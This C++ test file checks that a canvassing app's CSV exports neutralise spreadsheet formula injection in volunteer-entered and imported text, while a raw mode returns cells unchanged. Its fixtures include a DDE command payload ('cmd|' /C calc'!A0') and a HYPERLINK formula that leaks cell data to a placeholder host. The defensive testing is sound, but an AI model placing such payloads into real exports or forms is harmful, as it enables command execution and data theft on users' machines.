// The CSV exports as a spreadsheet opens them: text that volunteers typed and admins imported never starts a
// formula there, and the raw form gives every cell back as stored.

#include <memory>
#include <set>
#include <string>
#include <vector>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "import_page.h"
#include "results_probe.h"
#include "testapp/app_server.h"
#include "testhttp/client.h"

namespace {

using Rows = std::vector<std::vector<std::string>>;

// Each first character a spreadsheet reads as the start of a formula.
const std::vector<std::string> kStarts = {"=", "+", "-", "@", "\t", "\r"};

class Exports : public ::testing::Test {
  protected:
    void SetUp() override {
        ASSERT_EQ(app_.error(), "");
        admin_ = app_.AddUser("admin@example.org", "pw-admin-1", 1);

        // The admin imports one door for each start; the import trims blanks and tabs, so the tab's door
        // starts with an ordinary digit.
        std::string file =
            "address,street_name,street_type,street_quadrant,house_number,house_alpha,longitude,latitude,"
            "visited_validated\n";
        for (std::size_t i = 0; i < kStarts.size(); ++i) {
            const std::string start = kStarts[i] == "\t" ? "" : kStarts[i];
            file +=
                fmt::format("\"{0}{1} Oak St\",\"{0}Oak\",St,\"{0}NE\",\"{0}{1}\",,-114,51,no\n", start, i);
        }
        auto imported = territory::ImportPage(app_, admin_).Import(file, "all");
        ASSERT_NE(imported.body.find("6 addresses imported from 6 lines"), std::string::npos)
            << imported.body;

        // A volunteer for each start names themselves with it on their profile, is given that door and
        // answers its poll with it.
        for (std::size_t i = 0; i < kStarts.size(); ++i) {
            const std::int64_t volunteer = app_.AddUser(fmt::format("vol{}@example.org", i), "pw-vol-1", 3);
            const auto session = app_.Session(volunteer, 3);
            ASSERT_EQ(app_.Post("/profile/update",
                                {{"first_name", kStarts[i] + "cmd|' /C calc'!A0"},
                                 {"last_name", "User"},
                                 {"phone", "555"}},
                                session)
                          .status,
                      303);
            ASSERT_FALSE(app_.db()
                             .Sql(fmt::format(R"(
                INSERT INTO admin_volunteers VALUES ({0}, {1}, true);
                INSERT INTO appointment (user_id, address_id, appointment_date, appointment_time)
                SELECT {1}, address_id, '2030-01-02', '09:30' FROM address_database WHERE house_number LIKE '%{2}';
                INSERT INTO poll (user_id, address_id, poll_title, poll_description)
                SELECT {1}, address_id, 'Door-to-Door Poll', 'x' FROM address_database
                WHERE house_number LIKE '%{2}';)",
                                              admin_, volunteer, i))
                             .err);
            const std::string poll =
                app_.db().Scalar(fmt::format("SELECT poll_id FROM poll WHERE user_id = {}", volunteer));
            ASSERT_EQ(app_.Post("/poll",
                                {{"poll_id", poll},
                                 {"postal_code", kStarts[i] + "T2P"},
                                 {"question1_voted_before", "yes"},
                                 {"question3_lawn_signs", "-3"},
                                 {"question4_banner_signs", "2"},
                                 {"question5_thoughts", kStarts[i] + "HYPERLINK(\"http://x.example/?\"&A1)"}},
                                session)
                          .status,
                      303);
        }
    }

    Rows Export(const std::string& target) {
        auto got = app_.Get(target, app_.Session(admin_, 1));
        EXPECT_EQ(got.status, 200) << target;
        EXPECT_EQ(got.header("Content-Type"), "text/csv; charset=utf-8") << target;
        return results::ParseCsv(got.body);
    }

    testapp::AppServer app_;
    std::int64_t admin_ = 0;
};

TEST_F(Exports, TextCellsNeverStartAFormulaUnlessRawIsAsked) {
    struct Case {
        std::string route;
        std::set<std::size_t> numbers;  // columns of our own numbers, written as they are
        std::set<std::size_t> typed;    // columns that carry every start
    } cases[] = {
        {"/results/responses.csv", {0, 11, 12}, {1, 2, 4, 5, 7, 8, 13}},
        {"/results/appointments.csv", {0}, {3, 5, 6}},
    };
    for (const auto& c : cases) {
        const Rows raw = Export(c.route + "?raw=1");
        const Rows safe = Export(c.route);
        ASSERT_EQ(raw.size(), kStarts.size() + 1) << c.route;
        ASSERT_EQ(safe.size(), raw.size()) << c.route;
        EXPECT_EQ(safe[0], raw[0]) << c.route;
        for (std::size_t col : c.typed) {
            std::set<std::string> starts;
            for (std::size_t row = 1; row < raw.size(); ++row) {
                starts.insert(raw[row][col].substr(0, 1));
            }
            // Every dangerous start (the import trims tabs, so an address has all but that one).
            EXPECT_GE(starts.size(), kStarts.size() - 1) << c.route << " column " << raw[0][col];
        }
        for (std::size_t row = 1; row < raw.size(); ++row) {
            ASSERT_EQ(safe[row].size(), raw[row].size());
            for (std::size_t col = 0; col < raw[row].size(); ++col) {
                const std::string& stored = raw[row][col];
                const bool guarded = !c.numbers.contains(col) && csv::StartsFormula(stored);
                EXPECT_EQ(safe[row][col], guarded ? "'" + stored : stored)
                    << c.route << " row " << row << " column " << raw[0][col];
            }
        }
    }

    // The raw cells are what was typed, and a negative count stays a number in both forms.
    const Rows responses = Export("/results/responses.csv");
    const Rows rawResponses = Export("/results/responses.csv?raw=1");
    EXPECT_EQ(rawResponses[1][13], "=HYPERLINK(\"http://x.example/?\"&A1)");
    EXPECT_EQ(responses[1][13], "'=HYPERLINK(\"http://x.example/?\"&A1)");
    EXPECT_EQ(rawResponses[6][8], "\rT2P");
    EXPECT_EQ(responses[6][8], "'\rT2P");
    EXPECT_EQ(responses[5][7], "'\tcmd|' /C calc'!A0 User");
    EXPECT_EQ(responses[1][11], "-3");
    EXPECT_EQ(rawResponses[1][11], "-3");
    EXPECT_EQ(responses[1][1], "'=0 Oak St");
}

// The results page offers both forms of both files.
TEST_F(Exports, TheResultsPageLinksBothForms) {
    auto page = app_.Get("/results", app_.Session(admin_, 1));
    ASSERT_EQ(page.status, 200);
    for (const char* link :
         {"href=\"/results/responses.csv\"", "href=\"/results/appointments.csv\"",
          "href=\"/results/responses.csv?raw=1\"", "href=\"/results/appointments.csv?raw=1\""}) {
        EXPECT_NE(page.body.find(link), std::string::npos) << link;
    }
}

}  // namespace
